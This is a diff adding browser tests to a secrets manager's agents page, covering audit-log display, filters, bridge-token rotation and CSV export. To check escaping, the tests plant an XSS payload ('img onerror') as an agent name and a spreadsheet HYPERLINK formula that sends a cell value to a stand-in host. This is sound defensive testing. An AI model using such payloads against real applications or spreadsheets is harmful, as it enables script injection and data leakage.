@@ -106,6 +106,38 @@ function apiCount(tab, p) {
   return tab.apiCalls.filter((c) => c === p).length;
 }
 
+// The older plain audit log, one JSON text a line, which the server moves into
+// the encrypted log on its first read.
+async function writePlainAudit(server, lines) {
+  await writeFile(agentFile(server, 'agents-audit.jsonl'), lines.map((l) => (typeof l === 'string' ? l : JSON.stringify(l))).join('\n') + '\n');
+}
+
+const HOSTILE_AGENT = '<img src=x onerror=alert(1)>';
+const QUOTED_SECRET = 'DB "prod"; pass';
+
+// 60 entries, oldest first: four kinds in turn, with a rate_limited entry, a
+// result that is no class name, a line that is not an object and one entry
+// from yesterday among the newest 50.
+function hostileAudit(today, yesterday) {
+  const kinds = [
+    { agent: HOSTILE_AGENT, secret: QUOTED_SECRET, tool: 'get_secret', result: 'granted' },
+    { agent: 'CodeBot', secret: 'GITHUB_TOKEN', tool: 'get_secret', result: 'pending_confirmation' },
+    { agent: 'cursor', secret: 'OPENAI_API_KEY', tool: 'get_secret', result: 'denied_by_user' },
+    { agent: 'claude', secret: '-', tool: 'list_secrets', result: 'granted' },
+  ];
+  const lines = [];
+  for (let i = 0; i < 60; i++) {
+    const ts = today + 'T08:' + String(i).padStart(2, '0') + ':07Z';
+    let entry = { ts, ...kinds[i % 4] };
+    if (i === 20) entry = { ...entry, result: 'rate_limited' };
+    if (i === 33) entry = { ...entry, result: 'bad result' };
+    if (i === 44) entry = { ...entry, ts: yesterday + 'T23:59:59Z' };
+    if (i === 50) entry = { ...entry, result: 'denied_record_not_shared' };
+    lines.push(i === 30 ? '["not", "an", "object"]' : entry);
+  }
+  return lines;
+}
+
 describe('agents page', () => {
   let browser;
   before(async () => { browser = await launchBrowser(); });
@@ -322,7 +354,7 @@ describe('agents page', () => {
     });
   });
 
-  it('agent key: shown once, the server\'s error text, revoke', async () => {
+  it('agent key: shown once, the server\'s error text, revoke; bridge rotation', async () => {
     await withServer({ password: PASSWORD }, async (server) => {
       await agentsPage(browser, server, {}, async (tab) => {
         const { page } = tab;
@@ -357,6 +389,20 @@ describe('agents page', () => {
         assert.ok(!(await isVisible(page, 'agent-key-box')));
         assert.equal(await page.locator('#agent-key-box').textContent(), '');
         assert.equal(dialogs.length, 2);
+
+        // Rotating the bridge token changes its file and shows nothing.
+        const tokenFile = agentFile(server, 'agent-bridge.token');
+        const oldToken = await readFile(tokenFile, 'utf8');
+        const screenText = await page.locator('#screen-agents').innerText();
+        await page.click('#agent-bridge-rotate');
+        await settle(page);
+        assert.equal(dialogs[2], 'confirm: Пересоздать bridge-токен? Подключённые агенты продолжат работать (токен читается из файла).');
+        assert.equal(dialogs.length, 3);
+        const newToken = await readFile(tokenFile, 'utf8');
+        assert.match(newToken, /^[0-9a-f]{48}$/);
+        assert.notEqual(newToken, oldToken);
+        assert.equal(await page.locator('#screen-agents').innerText(), screenText);
+        assert.ok(!(await page.content()).includes(newToken));
       });
     });
   });
@@ -390,6 +436,135 @@ describe('agents page', () => {
         assert.deepEqual(dialogs, ['confirm: Отозвать все аренды агентов?']);
         assert.equal(await textOf(page, 'agent-grants-list'), 'нет активных аренд');
         assert.deepEqual(await readAgentFile(server, 'agent-grants.json'), []);
+      });
+    });
+  });
+  it('hostile audit log: literal texts, 50 rows, limit, filter, search, time of day, today\'s statistics', async () => {
+    await withServer({ password: PASSWORD }, async (server) => {
+      const now = new Date();
+      const today = now.toISOString().slice(0, 10);
+      const yesterday = new Date(now.getTime() - 86400000).toISOString().slice(0, 10);
+      const log = hostileAudit(today, yesterday);
+      await writePlainAudit(server, log);
+      await writeAgentFile(server, 'agent-pending.json', [request('req-1', HOSTILE_AGENT, QUOTED_SECRET)]);
+      await writeAgentFile(server, 'agent-grants.json', [
+        { secret: 'GITHUB_TOKEN', agent: 'CodeBot', expires_at: nowSecs() + 3500, request_id: 'req-0' },
+        { secret: QUOTED_SECRET, agent: HOSTILE_AGENT, expires_at: nowSecs() + 1200, request_id: 'req-9' },
+      ]);
+
+      // What the view holds: the newest 50, a line that is no object as five
+      // empty fields; what the statistics count: today's objects of all 60.
+      const view = log.slice(-50).map((l) => (typeof l === 'string' ? {} : l)).reverse();
+      const counts = new Map();
+      for (const e of log) {
+        if (typeof e === 'string' || !e.ts.startsWith(today)) continue;
+        const c = counts.get(e.agent) || { total: 0, granted: 0, denied: 0 };
+        c.total++;
+        if (e.result === 'granted') c.granted++;
+        if (e.result === 'denied_by_user' || e.result === 'denied_record_not_shared') c.denied++;
+        counts.set(e.agent, c);
+      }
+      const expectedCards = [...counts].map(([agent, c]) => agent + 'сегодня: ' + c.total + ' запросов · '
+        + c.granted + ' выдано · ' + c.denied + ' отказов').sort();
+
+      await agentsPage(browser, server, {}, async (tab) => {
+        const { page } = tab;
+        await unlockInPage(page, PASSWORD);
+        await settle(page);
+        assert.equal(await textOf(page, 'agent-banner-text'), '🤖 ' + HOSTILE_AGENT + ' просит секрет «' + QUOTED_SECRET + '»');
+        await openAgents(page);
+
+        const rows = () => page.locator('#agent-audit-list tbody tr');
+        const column = (n) => page.locator(`#agent-audit-list tbody tr td:nth-child(${n})`).allTextContents();
+        const count = () => textOf(page, 'agent-audit-list').then((t) => t.match(/показано \d+ из \d+$/)?.[0]);
+
+        // Every outside text is text: no element came from it.
+        assert.equal(await page.locator('#screen-agents img, #agent-banner img').count(), 0);
+        assert.deepEqual((await page.locator('#agent-stats .agent-stat').allTextContents()).sort(), expectedCards);
+        assert.equal(await rows().count(), 50);
+        assert.equal(await count(), 'показано 50 из 50');
+        assert.deepEqual(await page.locator('#agent-audit-list th').allTextContents(),
+          ['время', 'агент', 'секрет', 'действие', 'результат']);
+        const labels = { granted: 'разрешено', pending_confirmation: 'запрос', denied_by_user: 'отказ',
+          denied_record_not_shared: 'нет доступа' };
+        const cell = (v) => (v === undefined || v === '' ? '—' : v);
+        assert.deepEqual(await column(2), view.map((e) => cell(e.agent)));
+        assert.deepEqual(await column(3), view.map((e) => cell(e.secret)));
+        assert.deepEqual(await column(4), view.map((e) => cell(e.tool)));
+        assert.deepEqual(await column(5), view.map((e) => cell(labels[e.result] || e.result)));
+        // The time of day only, never the date.
+        assert.deepEqual(await column(1), view.map((e) => cell(e.ts && e.ts.slice(11, 19))));
+        assert.ok((await column(1)).includes('23:59:59'));
+        assert.equal(await page.locator('#agent-audit-list td.agent-result--granted').count(),
+          view.filter((e) => e.result === 'granted').length);
+
+        await page.selectOption('#agent-audit-limit', '25');
+        assert.equal(await rows().count(), 25);
+        assert.equal(await count(), 'показано 25 из 50');
+        await page.selectOption('#agent-audit-limit', '100');
+        assert.equal(await rows().count(), 50);
+
+        // The filters: "запрос" shows only pending_confirmation; rate_limited
+        // only under "все результаты".
+        const filters = [
+          ['pending_confirmation', 'запрос'], ['granted', 'разрешено'], ['denied_by_user', 'отказ'],
+          ['denied_record_not_shared', 'нет доступа'],
+        ];
+        for (const [value, label] of filters) {
+          await page.selectOption('#agent-audit-result', value);
+          const expected = view.filter((e) => e.result === value).length;
+          assert.deepEqual(await column(5), Array(expected).fill(label), value);
+          assert.equal(await count(), `показано ${expected} из ${expected}`, value);
+        }
+        await page.selectOption('#agent-audit-result', '');
+        assert.ok((await column(5)).includes('rate_limited'));
+        assert.ok((await column(5)).includes('bad result'));
+
+        // The search ignores case and looks into agent and secret.
+        const searches = [['codebot', 'CodeBot'], ['  PROD"; ', HOSTILE_AGENT], ['<IMG', HOSTILE_AGENT]];
+        for (const [query, agent] of searches) {
+          await page.fill('#agent-audit-search', query);
+          const expected = view.filter((e) => e.agent === agent).length;
+          assert.deepEqual(await column(2), Array(expected).fill(agent), query);
+        }
+        await page.fill('#agent-audit-search', 'nobody at all');
+        assert.equal(await textOf(page, 'agent-audit-list'), 'записей нет');
+        await page.fill('#agent-audit-search', '');
+
+        await page.setViewportSize({ width: 1180, height: 1900 });
+        await screenshot(page, 'agents-screen.png');
+        await page.setViewportSize({ width: 1180, height: 780 });
+      });
+    });
+  });
+
+  it('audit CSV: exact bytes, every entry newest first, the UTC date in the name', async () => {
+    await withServer({ password: PASSWORD }, async (server) => {
+      await writePlainAudit(server, [
+        { ts: '2026-03-09T08:00:01Z', agent: 'claude', secret: 'DB "prod" pass', tool: 'get_secret', result: 'granted' },
+        { ts: '2026-03-09T08:00:02Z', agent: 'bot;x', secret: '-', tool: 'list_secrets', result: 'granted' },
+        { ts: '2026-03-09T08:00:03Z', agent: '@evil', secret: '=HYPERLINK("http://x.test/?q="&A1,"открыть")',
+          tool: 'get_secret', result: 'pending_confirmation' },
+      ]);
+      // Five minutes after midnight in Moscow: in UTC still the day before.
+      const options = { timezoneId: 'Europe/Moscow', time: '2026-03-10T00:05:00+03:00' };
+      await agentsPage(browser, server, options, async (tab) => {
+        const { page } = tab;
+        await unlockInPage(page, PASSWORD);
+        await openAgents(page);
+        // Filter, search and limit do not narrow the export.
+        await page.selectOption('#agent-audit-limit', '25');
+        await page.fill('#agent-audit-search', 'claude');
+        const [download] = await Promise.all([page.waitForEvent('download'), page.click('#agent-audit-export')]);
+        assert.equal(download.suggestedFilename(), 'quelmora-agent-audit-2026-03-09.csv');
+        const bytes = await readFile(await download.path());
+        const expected = [
+          '"время";"агент";"секрет";"действие";"результат"',
+          '"2026-03-09T08:00:03Z";"\'@evil";"\'=HYPERLINK(""http://x.test/?q=""&A1,""открыть"")";"get_secret";"pending_confirmation"',
+          '"2026-03-09T08:00:02Z";"bot;x";"-";"list_secrets";"granted"',
+          '"2026-03-09T08:00:01Z";"claude";"DB ""prod"" pass";"get_secret";"granted"',
+        ].join('\n');
+        assert.deepEqual(bytes, Buffer.from(expected, 'utf8'));
       });
     });
   });
